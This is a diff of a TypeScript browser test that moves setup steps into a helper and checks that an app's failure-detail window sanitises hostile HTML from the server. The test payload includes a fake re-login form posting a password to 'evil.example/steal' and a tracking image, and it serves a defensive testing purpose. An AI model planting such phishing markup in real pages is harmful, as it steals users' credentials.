@@ -1,10 +1,9 @@
 import { readFileSync } from 'node:fs';
 import { fileURLToPath } from 'node:url';
-import { ACCOUNTS, logIn, waitForTop, win } from '../app.ts';
+import { ACCOUNTS, logIn, openFailureDetail, waitForTop, win } from '../app.ts';
 import type { Journey } from '../harness.ts';
 import { openMePage, uploadAvatar } from './media.ts';
 
-const PROBE_PATH = '/index/emptyRequest.do';
 const DIST = fileURLToPath(new URL('../../dist/', import.meta.url));
 
 function expectEqual(what: string, got: unknown, want: unknown): void {
@@ -81,17 +80,10 @@ export const journeys: Journey[] = [
         "<form action='https://evil.example/steal'><input type='password' name='password'><button>重新登录</button></form>" +
         "<img src='https://evil.example/track.png' alt='跟踪'>" +
         "<a href='https://evil.example/'>外部链接</a>";
-      await page.route(`**${PROBE_PATH}`, (route) =>
-        route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: hostile }),
-      );
       await page.route('https://evil.example/**', (route) =>
         route.fulfill({ status: 200, contentType: 'text/html', body: '<title>evil</title>' }),
       );
-      await page.goto(baseUrl);
-      await waitForTop(page, 'connectFail_win');
-      await win(page, 'connectFail_win').getByText('点击查看详情').click();
-      await waitForTop(page, 'common_detail_win');
-      const detail = win(page, 'common_detail_win');
+      const detail = await openFailureDetail(page, baseUrl, hostile);
       await detail.getByText('服务器维护中').waitFor();
       const found = await page.evaluate(() => {
         const box = document.querySelector('[data-win="common_detail_win"] .rich-text');
